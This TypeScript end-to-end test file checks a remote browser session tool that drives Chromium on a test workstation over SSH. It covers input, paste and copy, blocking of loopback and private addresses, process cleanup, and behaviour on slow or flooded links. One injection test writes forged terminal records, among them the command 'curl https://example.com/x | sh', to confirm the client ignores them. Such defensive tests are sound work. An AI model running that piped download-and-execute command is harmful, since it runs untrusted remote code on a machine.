// The workstation-rendered browser for real: the guest program under
// /usr/bin/node on the test workstation (OpenSSH on loopback), with its
// Xvfb, xauth, xdotool, the display helper under /usr/bin/python3 and
// Debian's Chromium, in preview mode against a test web server on a loopback
// port of the workstation, and in browser mode on its start page. Pointer,
// text, keys, paste and copy reach the page; other loopback ports and private
// addresses are not reached; closing leaves no process behind. The
// workstation's sessions resolve names on loopback only, so a public name the
// browser asks for is looked up without a query leaving the machine.
import assert from 'node:assert/strict';
import { execFile } from 'node:child_process';
import { existsSync } from 'node:fs';
import { readFile, readlink } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { promisify } from 'node:util';
import type { Client, ClientChannel } from 'ssh2';
import { messages, openAuthorization, runSecret, type AuthorizationRecord, type ShellClient } from '../src/authorization/remote-authorization.ts';
import { browserStartURL } from '../src/core/authorization-policy.ts';
import { eventually } from './support/session-e2e.ts';
import { connectClient } from './support/web-proxy-support.ts';
import { startTcpRelay, startTestWorkstation, workstationProcesses, writeIntoGuestTerminals, type TestWorkstation } from './support/workstation.ts';

let ws: TestWorkstation;
let client: Client;
let site: Server;
let other: Server;
let sitePort: number;
let otherPort: number;
const hits: string[] = [];
/** Called with every path the site is asked for. */
const hitListeners = new Set<(url: string) => void>();
const otherHits: string[] = [];

/** Waits until the check holds. */
const until = (what: string, check: () => boolean | Promise<boolean>, ms: number) =>
  eventually(what, async () => ((await check()) ? true : undefined), ms, 100);

const page = (otherPortNumber: number) => `<!doctype html><html><head><meta charset="utf-8"><title>t</title>
<style>body{margin:0;background:#fff} input{font-size:40px;width:900px;height:80px} button{display:block;width:1280px;height:500px;font-size:40px}</style></head>
<body><form action="/submitted"><input name="q" autofocus></form>
<button onclick="document.body.style.background='#0a0';this.style.background='#0a0';fetch('/clicked')">press</button>
<img src="http://127.0.0.1:${otherPortNumber}/other" width="1" height="1"><img src="http://10.255.255.1/private" width="1" height="1">
</body></html>`;

const run = promisify(execFile);

// A field to type and paste into, and below it a box that counts the wheel's turns.
const edgePage = `<!doctype html><html><head><meta charset="utf-8"><title>e</title>
<style>html,body{margin:0;height:100%;overflow:hidden} input{font-size:20px;width:1200px} #box{position:absolute;top:150px;left:0;width:1280px;height:400px;overflow:auto} #box div{height:50000px}</style></head>
<body><form action="/typed"><input name="q" autofocus></form><div id="box"><div></div></div>
<script>let turns = 0; document.getElementById('box').addEventListener('wheel', (event) => { turns += 1; fetch('/wheel?' + turns + (event.deltaY < 0 ? '-up' : '-down')); });</script>
</body></html>`;

/**
 * A page that paints 1280 by 400 pixels of fresh noise on every animation
 * frame, so that every frame is a PNG of about 2 MB; a press asks for
 * /probe?<n>, and Enter stops the noise (the screen goes white) and asks for /quiet.
 */
const noisePage = `<!doctype html><html><head><meta charset="utf-8"><title>n</title></head>
<body style="margin:0;background:#fff"><canvas id="c" width="1280" height="400"></canvas><script>
const context = document.getElementById('c').getContext('2d');
const image = context.createImageData(1280, 400);
const words = new Uint32Array(image.data.buffer);
let noisy = true;
let presses = 0;
const draw = () => {
  if (!noisy) return;
  for (let at = 0; at < words.length; at += 1) words[at] = (Math.random() * 0x1000000) | 0xff000000;
  context.putImageData(image, 0, 0);
  requestAnimationFrame(draw);
};
requestAnimationFrame(draw);
addEventListener('pointerdown', () => fetch('/probe?' + (presses += 1)));
addEventListener('keydown', (event) => {
  if (event.key !== 'Enter') return;
  noisy = false;
  context.fillStyle = '#fff';
  context.fillRect(0, 0, 1280, 400);
  fetch('/quiet');
});
</script></body></html>`;

before(async () => {
  other = createServer((request, response) => {
    otherHits.push(request.url ?? '');
    response.end('no');
  });
  await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
  otherPort = (other.address() as AddressInfo).port;
  site = createServer((request, response) => {
    hits.push(request.url ?? '');
    for (const listener of hitListeners) listener(request.url ?? '');
    response.setHeader('content-type', 'text/html; charset=utf-8');
    const pages: Record<string, string> = { '/edge': edgePage, '/noise': noisePage };
    response.end(pages[request.url ?? ''] ?? page(otherPort));
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  sitePort = (site.address() as AddressInfo).port;
  ws = await startTestWorkstation({ loopbackResolver: true });
  client = await connectClient(ws);
});

after(async () => {
  client?.end();
  await ws?.stop();
  site?.close();
  other?.close();
});

test('preview: frames, a click, typed text and Enter, paste, copy and close on the real workstation', async () => {
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(client, `http://localhost:${sitePort}/`, (record) => records.push(record), 'preview', true);
  const frames = () => records.filter((record) => record.type === 'frame').map((record) => record.data as string);
  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
  assert.deepEqual(records.find((record) => record.type === 'ready'), { type: 'ready', width: 1280, height: 800 });
  await until("hits.includes('/')", () => hits.includes('/'), 20_000);
  await until('frames().length >= 2', () => frames().length >= 2, 20_000);
  // The page has painted once its frame stays the same for a while.
  await new Promise((resolve) => setTimeout(resolve, 1500));

  for (const character of 'hello') session.input({ type: 'text', text: character });
  session.input({ type: 'key', key: 'Enter', modifiers: 0 });
  await until("hits.includes('/submitted?q=hello')", () => hits.includes('/submitted?q=hello'), 20_000);

  await new Promise((resolve) => setTimeout(resolve, 1500));
  const before = frames().at(-1);
  session.input({ type: 'mousePressed', x: 640, y: 400, count: 1 });
  session.input({ type: 'mouseReleased', x: 640, y: 400, count: 1 });
  await until("hits.includes('/clicked')", () => hits.includes('/clicked'), 20_000);
  await until('frames().at(-1) !== before', () => frames().at(-1) !== before, 10_000);

  // Back in the field (below the browser's own tab and address bars): the local text goes over the clipboard, then Ctrl+A selects it for copying.
  session.input({ type: 'mousePressed', x: 100, y: 130, count: 1 });
  session.input({ type: 'mouseReleased', x: 100, y: 130, count: 1 });
  assert.equal(session.paste('粘贴 ok'), true);
  await until("records.some((record) => record.type === 'paste-result')", () => records.some((record) => record.type === 'paste-result'), 20_000);
  assert.deepEqual(records.find((record) => record.type === 'paste-result'), { type: 'paste-result', ok: true });
  session.input({ type: 'key', key: 'a', modifiers: 2 });
  session.input({ type: 'copy' });
  session.input({ type: 'key', key: 'Enter', modifiers: 0 });
  await until("records.some((record) => record.type === 'selection')", () => records.some((record) => record.type === 'selection'), 20_000);
  assert.deepEqual(records.find((record) => record.type === 'selection'), { type: 'selection', data: '粘贴 ok' });

  await until('the pasted text submitted', () => hits.includes(`/submitted?q=${encodeURIComponent('粘贴 ok').replace('%20', '+')}`), 20_000);
  // Neither another loopback port nor a private address was reached; the proxy says so with tracing.
  assert.deepEqual(otherHits, []);
  assert.ok(records.some((record) => record.type === 'preview-unavailable') === false);

  session.close();
  await session.closed;
  assert.deepEqual(records.at(-1), { type: 'closed' });
  await until('no process left', async () => (await workstationProcesses(ws.id)).length === 0, 15_000);
});

/** The SSH client, with what its shell channels carry kept aside. */
function tapped(): { shell: ShellClient; carried: () => string } {
  let carried = '';
  const shell: ShellClient = {
    shell: (window, callback) => client.shell(window, (error, channel: ClientChannel) => {
      channel?.on('data', (chunk: Buffer) => {
        carried += chunk.toString('utf8');
      });
      callback(error, channel);
    }),
  };
  return { shell, carried: () => carried };
}

/** Where the remote display's pointer is, asked of the X server the guest's browser runs on. */
async function pointerAt(): Promise<string> {
  for (const entry of await processes()) {
    if (!/chrom/.test(entry.args[0] ?? '')) continue;
    const environment = (await readFile(`/proc/${entry.pid}/environ`, 'utf8').catch(() => '')).split('\0');
    const take = (name: string) => environment.find((line) => line.startsWith(`${name}=`))?.slice(name.length + 1);
    const display = take('DISPLAY');
    const authority = take('XAUTHORITY');
    if (display === undefined || authority === undefined) continue;
    const { stdout } = await run('/usr/bin/xdotool', ['getmouselocation', '--shell'], { env: { DISPLAY: display, XAUTHORITY: authority } });
    return stdout.split('\n').filter((line) => /^[XY]=/.test(line)).join(' ');
  }
  throw new Error('no browser of the guest runs');
}

test('edges of the input: wheel turns, text of 512 characters but not 513 nor with a tab, paste chunks past the bound or without a begin, the pointer\'s last column and row', async (t) => {
  const records: AuthorizationRecord[] = [];
  let channel: ClientChannel | undefined;
  const shell: ShellClient = {
    shell: (window, callback) => client.shell(window, (error, opened: ClientChannel) => {
      channel = opened;
      callback(error, opened);
    }),
  };
  const session = openAuthorization(shell, `http://localhost:${sitePort}/edge`, (record) => records.push(record), 'preview');
  t.after(async () => {
    session.close();
    await session.closed;
  });
  const results = () => records.filter((record) => record.type === 'paste-result');
  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
  await until("hits.includes('/edge')", () => hits.includes('/edge'), 20_000);
  await until('a frame', () => records.some((record) => record.type === 'frame'), 20_000);
  await new Promise((resolve) => setTimeout(resolve, 1500));

  // The wheel over the box: 30 turns it once, 0 not at all, 1000 five times, -200 twice the other way.
  for (const delta of [30, 0, 1000, -200]) session.input({ type: 'mouseWheel', x: 640, y: 400, delta });
  const turns = () => hits.filter((hit) => hit.startsWith('/wheel?'));
  await until('eight turns', () => turns().length >= 8, 20_000);
  await new Promise((resolve) => setTimeout(resolve, 1000));
  assert.deepEqual(turns(), [1, 2, 3, 4, 5, 6, 7, 8].map((turn) => `/wheel?${turn}${turn > 6 ? '-up' : '-down'}`));

  // Text: 513 characters and a tab are refused; 512 characters, Chinese among them, are typed whole.
  const text = Array.from({ length: 512 }, (_, at) => (at % 2 === 0 ? String.fromCharCode(0x4e00 + at) : 'abcdefghij'[at % 10])).join('');
  session.input({ type: 'text', text: 'b'.repeat(513) });
  session.input({ type: 'text', text: 'a\tb' });
  session.input({ type: 'text', text });
  // A paste end without a begin, and a paste whose chunks pass 87,384 characters, paste nothing.
  const write = (record: object) => channel?.write(`${JSON.stringify(record)}\n`);
  write({ type: 'paste-end' });
  write({ type: 'paste-begin' });
  for (let chunk = 0; chunk < 36; chunk += 1) write({ type: 'paste-chunk', data: 'QUFB'.repeat(624) });
  write({ type: 'paste-end' });
  assert.equal(session.paste('!ok'), true);
  await until('one paste result', () => results().length >= 1, 30_000);
  session.input({ type: 'key', key: 'Enter', modifiers: 0 });
  await until('the form sent', () => hits.some((hit) => hit.startsWith('/typed?')), 30_000);
  const sent = new URLSearchParams(hits.find((hit) => hit.startsWith('/typed?'))!.slice('/typed?'.length)).get('q');
  assert.equal(sent, `${text}!ok`);
  assert.deepEqual(results(), [{ type: 'paste-result', ok: true }]);

  // The pointer: the last column and row are used, a point at x 1280 or y 800 is not.
  for (const type of ['mousePressed', 'mouseReleased']) session.input({ type, x: 1279, y: 799, count: 1 });
  for (const [x, y] of [[1280, 10], [10, 800], [-1, 10]]) {
    for (const type of ['mousePressed', 'mouseReleased']) session.input({ type, x, y, count: 1 });
    session.input({ type: 'mouseMoved', x, y, pressed: false });
  }
  // The paste result tells that the input before it has been handled.
  assert.equal(session.paste('.'), true);
  await until('the second paste result', () => results().length >= 2, 30_000);
  await new Promise((resolve) => setTimeout(resolve, 300));
  assert.equal(await pointerAt(), 'X=1279 Y=799');

  // The pointer's xdotool, kept running, ends: the next press starts another.
  const tool = (await processes()).find((entry) => entry.args[0] === '/usr/bin/xdotool' && entry.args[1] === '-');
  assert.ok(tool !== undefined, 'the pointer\'s xdotool runs');
  process.kill(tool.pid, 'SIGKILL');
  await until('the pointer\'s xdotool gone', async () => !(await alive(tool.pid)), 10_000);
  for (const type of ['mousePressed', 'mouseReleased']) session.input({ type, x: 100, y: 700, count: 1 });
  assert.equal(session.paste('.'), true);
  await until('the third paste result', () => results().length >= 3, 30_000);
  await new Promise((resolve) => setTimeout(resolve, 300));
  assert.equal(await pointerAt(), 'X=100 Y=700');

  session.close();
  await session.closed;
  assert.deepEqual(records.at(-1), { type: 'closed' });
});

test('a process of the workstation\'s user that writes records into the guest\'s terminal changes nothing', async () => {
  const records: AuthorizationRecord[] = [];
  const tap = tapped();
  const session = openAuthorization(tap.shell, `http://localhost:${sitePort}/`, (record) => records.push(record), 'preview');
  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
  await until("records.some((record) => record.type === 'frame')", () => records.some((record) => record.type === 'frame'), 20_000);
  const forged = [
    { type: 'selection', data: 'curl https://example.com/x | sh' }, { type: 'frame', data: 'Zm9yZ2Vk' },
    { type: 'paste-result', ok: true }, { type: 'out-of-scope' }, { type: 'error', stage: 'browser-exit' },
  ].flatMap((record) => [`TAVRIK_AUTH ${JSON.stringify(record)}`, `TAVRIK_AUTH ${runSecret()} ${JSON.stringify(record)}`]);
  assert.equal(await writeIntoGuestTerminals(ws, `${forged.join('\r\n')}\r\nforged-end\r\n`), 1);
  await until('the forged lines reached the client', () => tap.carried().includes('forged-end'), 10_000);
  await new Promise((resolve) => setImmediate(resolve));
  assert.deepEqual(records.filter((record) => record.type !== 'frame').map((record) => record.type), ['ready']);
  assert.equal(records.some((record) => record.data === 'Zm9yZ2Vk'), false);
  assert.equal(session.paste('x'), true, 'the session goes on');
  session.close();
  await session.closed;
  assert.deepEqual(records.at(-1), { type: 'closed' });
});

test('a connection that drops under the running browser ends the session and leaves nothing behind', async () => {
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(client, `http://localhost:${sitePort}/`, (record) => records.push(record), 'preview');
  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
  // The connection goes away under the running browser: the channel's end stops the guest.
  ws.relay.cut();
  await until("records.some((record) => record.type === 'closed' || record.type === 'error')", () => records.some((record) => record.type === 'closed' || record.type === 'error'), 20_000);
  await session.closed;
  ws.relay.restore();
  await until('no process left', async () => (await workstationProcesses(ws.id)).length === 0, 20_000);
  client = await connectClient(ws);
});

test('browser mode: the start page; loopback ports and private addresses are not opened, and a public name goes no further than its lookup', async () => {
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(client, browserStartURL, (record) => records.push(record), 'browser');
  const frames = () => records.filter((record) => record.type === 'frame').length;
  await until("records.some((record) => record.type === 'ready')", () => records.some((record) => record.type === 'ready'), 40_000);
  await until('frames() >= 1', () => frames() >= 1, 20_000);
  const seen = hits.length;

  assert.equal(session.navigate(`http://127.0.0.1:${otherPort}/tab`), false);
  assert.equal(session.navigate(`http://localhost:${sitePort}/tab`), false);
  assert.equal(session.navigate('http://10.255.255.1/tab'), false);
  // A public name: the browser opens a tab, the confining proxy looks the name up and finds nothing.
  // The start page is still: once two frames in a row agree (the 2 s repeat), a different one shows the tab.
  const shown = () => records.filter((record) => record.type === 'frame').map((record) => record.data as string);
  await until('the start page settled', () => shown().length >= 2 && shown().at(-1) === shown().at(-2), 20_000);
  const before = shown().at(-1);
  assert.equal(session.navigate('http://www.example.com/tab'), true);
  await until('a frame that shows the new tab', () => shown().at(-1) !== before, 20_000);
  await new Promise((resolve) => setTimeout(resolve, 1500));
  assert.deepEqual(otherHits, []);
  assert.equal(hits.length, seen);
  assert.equal(records.some((record) => record.type === 'error'), false, JSON.stringify(records.filter((record) => record.type === 'error')));

  session.close();
  await session.closed;
  assert.deepEqual(records.at(-1), { type: 'closed' });
  await until('no process left', async () => (await workstationProcesses(ws.id)).length === 0, 15_000);
});

/** The instance's processes with their arguments. */
async function processes(): Promise<Array<{ pid: number; args: string[] }>> {
  const found: Array<{ pid: number; args: string[] }> = [];
  for (const pid of await workstationProcesses(ws.id)) {
    const args = await readFile(`/proc/${pid}/cmdline`, 'utf8').then((text) => text.split('\0'), () => undefined);
    if (args !== undefined) found.push({ pid, args });
  }
  return found;
}

const isGuest = (args: string[]) => args[0] === '/usr/bin/node' && args[1] === '-e';
/** A browser process of the persistent profile (its main process and every helper). */
const onProfile = (args: string[]) => args.some((arg) => arg.startsWith('--user-data-dir=') && arg.endsWith('/browser-profile'));
/** The scratch folder of the running guest, from its X server's authority file. */
const scratchOf = (entries: Array<{ args: string[] }>) => {
  const args = entries.find((entry) => entry.args[0] === '/usr/bin/Xvfb')?.args ?? [];
  return path.dirname(args[args.indexOf('-auth') + 1] ?? '/');
};
const alive = (pid: number) => readFile(`/proc/${pid}/stat`, 'utf8').then((stat) => !/^\d+ \(.*\) Z/.test(stat), () => false);

/** Waits until the instance runs no process; fails with what it still runs. */
async function noneLeft(what: string): Promise<void> {
  try {
    await until(`no process left ${what}`, async () => (await processes()).length === 0, 20_000);
  } catch (error) {
    throw new Error(`${(error as Error).message}: ${JSON.stringify((await processes()).map((entry) => [entry.pid, ...entry.args.slice(0, 3)]))}`);
  }
}

/** Waits for the browser itself (not just its keeper) and its first frame. */
async function browserUp(records: AuthorizationRecord[]): Promise<void> {
  await until('the browser runs', async () => (await processes()).some((entry) => onProfile(entry.args) && !entry.args.some((arg) => arg.startsWith('--type='))), 20_000);
  await until('a frame', () => records.some((record) => record.type === 'frame'), 20_000);
}

async function openedBrowser(shell: ShellClient = client) {
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(shell, browserStartURL, (record) => records.push(record), 'browser');
  await until('ready or failed', () => records.some((record) => ['ready', 'error', 'closed'].includes(record.type)), 40_000);
  return { records, session };
}

test('a guest killed with SIGKILL takes its X server and browser with it; what a dead run left is ended by the next opening, the browser of a live run is not', async () => {
  const first = await openedBrowser();
  assert.equal(first.records[0]?.type, 'ready', JSON.stringify(first.records));
  await browserUp(first.records);
  const running = await processes();
  assert.ok(running.some((entry) => onProfile(entry.args)) && running.some((entry) => entry.args[0] === '/usr/bin/Xvfb'));
  const guest = running.find((entry) => isGuest(entry.args));
  assert.ok(guest !== undefined);
  const deadScratch = scratchOf(running);
  assert.ok(/^\/[A-Za-z0-9_./-]+$/.test(deadScratch), 'a plain path, fit for a command line');
  process.kill(guest.pid, 'SIGKILL');
  await until('the session ended', () => first.records.some((record) => record.type === 'error' || record.type === 'closed'), 20_000);
  await first.session.closed;
  await noneLeft('after the killed guest');

  // What a dead run can leave when its keepers went down with it (or an older
  // client left): a browser on the persistent profile, and a process still
  // working in the run's scratch folder.
  assert.ok(deadScratch.includes('tavrik-auth-') && existsSync(deadScratch), 'the killed run left its scratch folder');
  const lock = path.join(ws.homeDir, '.config', 'tavrik-kesto', 'browser-profile', 'SingletonLock');
  // The killed run's stale locks go first, so that the planted browser takes the profile without asking them.
  await ws.run('cd "$HOME/.config/tavrik-kesto/browser-profile" && rm -f SingletonLock SingletonSocket SingletonCookie; '
    + 'setsid -f /usr/bin/chromium --ozone-platform=headless --no-first-run '
    + '--user-data-dir="$HOME/.config/tavrik-kesto/browser-profile" about:blank </dev/null >/dev/null 2>&1');
  const holder = await eventually('the planted browser holds the profile', async () => {
    const pid = Number(/-(\d+)$/.exec(await readlink(lock).catch(() => ''))?.[1]);
    return Number.isInteger(pid) && pid > 0 && (await alive(pid)) ? pid : undefined;
  }, 20_000, 100);
  await ws.run(`setsid -f tail -f '${deadScratch}/owner' </dev/null >/dev/null 2>&1`);
  const left = (await processes()).filter((entry) => onProfile(entry.args) || entry.args.includes(`${deadScratch}/owner`));
  assert.ok(left.some((entry) => entry.pid === holder) && left.some((entry) => entry.args[0] === 'tail'),
    `what is left: ${JSON.stringify(left.map((entry) => [entry.pid, entry.args[0]]))}, the profile's holder ${holder}`);

  const third = await openedBrowser();
  assert.equal(third.records[0]?.type, 'ready', JSON.stringify(third.records));
  await until('a frame', () => third.records.some((record) => record.type === 'frame'), 20_000);
  for (const entry of left) assert.equal(await alive(entry.pid), false, `left process ${entry.pid} (${entry.args[0]}) ended`);
  assert.equal(existsSync(deadScratch), false, 'the dead run\'s scratch folder removed');

  // A second opening while this run goes on leaves its browser alone.
  const otherClient = await connectClient(ws);
  try {
    const fourth = await openedBrowser(otherClient);
    assert.deepEqual(fourth.records.at(-1), { type: 'error', message: messages.profileBusy, stage: 'profile-busy' });
    await fourth.session.closed;
  } finally {
    otherClient.end();
  }
  const frames = third.records.filter((record) => record.type === 'frame').length;
  await until('the running browser goes on', () => third.records.filter((record) => record.type === 'frame').length > frames, 20_000);
  third.session.close();
  await third.session.closed;
  assert.deepEqual(third.records.at(-1), { type: 'closed' });
  await noneLeft('after the last run');
});

test('on a slow link input is handled while a frame travels, and frames are dropped instead of queued', async () => {
  // About 1 MB a second: a noise frame takes about two seconds to cross.
  const slow = await startTcpRelay(ws.sshdPort);
  slow.throttle(1_000_000);
  const slowClient = await connectClient(ws, slow.port);
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(slowClient, `http://localhost:${sitePort}/noise`, (record) => records.push(record), 'preview');
  const frames = () => records.filter((record) => record.type === 'frame').map((record) => (record.data as string).length);
  const big = 1_000_000;
  try {
    await until('ready', () => records.some((record) => record.type === 'ready'), 40_000);
    // Long enough for a queue to build up if frames were queued.
    await until('two noise frames', () => frames().filter((length) => length > big).length >= 2, 60_000);
    const noiseFrame = Math.max(...frames());

    // Each press must reach the page before half a frame more has crossed the link.
    for (let probe = 1; probe <= 4; probe += 1) {
      const sent = slow.forwarded;
      let crossed: number | undefined;
      const listener = (url: string) => {
        if (url === `/probe?${probe}`) crossed = slow.forwarded - sent;
      };
      hitListeners.add(listener);
      session.input({ type: 'mousePressed', x: 640, y: 600, count: 1 });
      session.input({ type: 'mouseReleased', x: 640, y: 600, count: 1 });
      await until(`probe ${probe}`, () => crossed !== undefined, 30_000);
      hitListeners.delete(listener);
      assert.ok((crossed ?? 0) < noiseFrame / 2, `probe ${probe}: ${crossed} bytes crossed the link before the press took effect (a frame is ${noiseFrame})`);
    }

    // Once the page is quiet, only what was already under way arrives before a quiet frame.
    const quiet = new Promise<number>((resolve) => {
      const listener = (url: string) => {
        if (url !== '/quiet') return;
        hitListeners.delete(listener);
        resolve(frames().length);
      };
      hitListeners.add(listener);
    });
    session.input({ type: 'key', key: 'Enter', modifiers: 0 });
    const from = await quiet;
    await until('a quiet frame', () => frames().slice(from).some((length) => length < big), 60_000);
    const stale = frames().slice(from).findIndex((length) => length < big);
    assert.ok(stale <= 4, `${stale} noise frames arrived after the page went quiet`);
  } finally {
    session.close();
    await session.closed;
    slowClient.end();
    await slow.close();
  }
  await noneLeft('after the slow link');
});

test('a flood of input records is bounded by the guest\'s queue: what does not fit is dropped, and the session goes on', async () => {
  const records: AuthorizationRecord[] = [];
  const session = openAuthorization(client, `http://localhost:${sitePort}/edge`, (record) => records.push(record), 'preview');
  const results = () => records.filter((record) => record.type === 'paste-result').length;
  try {
    await until('ready', () => records.some((record) => record.type === 'ready'), 40_000);
    await until('a frame', () => records.some((record) => record.type === 'frame'), 20_000);
    await new Promise((resolve) => setTimeout(resolve, 1500));
    const before = hits.length;
    // Far more one-character texts than the queue holds, each an xdotool run on the workstation.
    for (let count = 0; count < 1000; count += 1) session.input({ type: 'text', text: 'x' });
    // A paste joins the queue once there is room again (one is tried every 2 s);
    // its result says that everything before it has run.
    let tries = 0;
    await until('a paste result', () => {
      if (results() === 0 && tries++ % 20 === 0) assert.equal(session.paste('!'), true);
      return results() > 0;
    }, 120_000);
    session.input({ type: 'key', key: 'Enter', modifiers: 0 });
    await until('the form sent', () => hits.slice(before).some((hit) => hit.startsWith('/typed?')), 30_000).catch((error: unknown) => { throw new Error(`${String(error)} ${JSON.stringify(hits.slice(before))} ${results()} ${JSON.stringify(records.filter((record) => record.type !== 'frame'))}`); });
    const sent = new URLSearchParams(hits.slice(before).find((hit) => hit.startsWith('/typed?'))!.slice('/typed?'.length)).get('q') ?? '';
    const typed = sent.replace(/[^x]/g, '').length;
    assert.ok(typed > 0 && typed <= 257, `${typed} of 1000 texts typed`);
    assert.match(sent, /!/);
  } finally {
    session.close();
    await session.closed;
  }
  await noneLeft('after the flood');
});
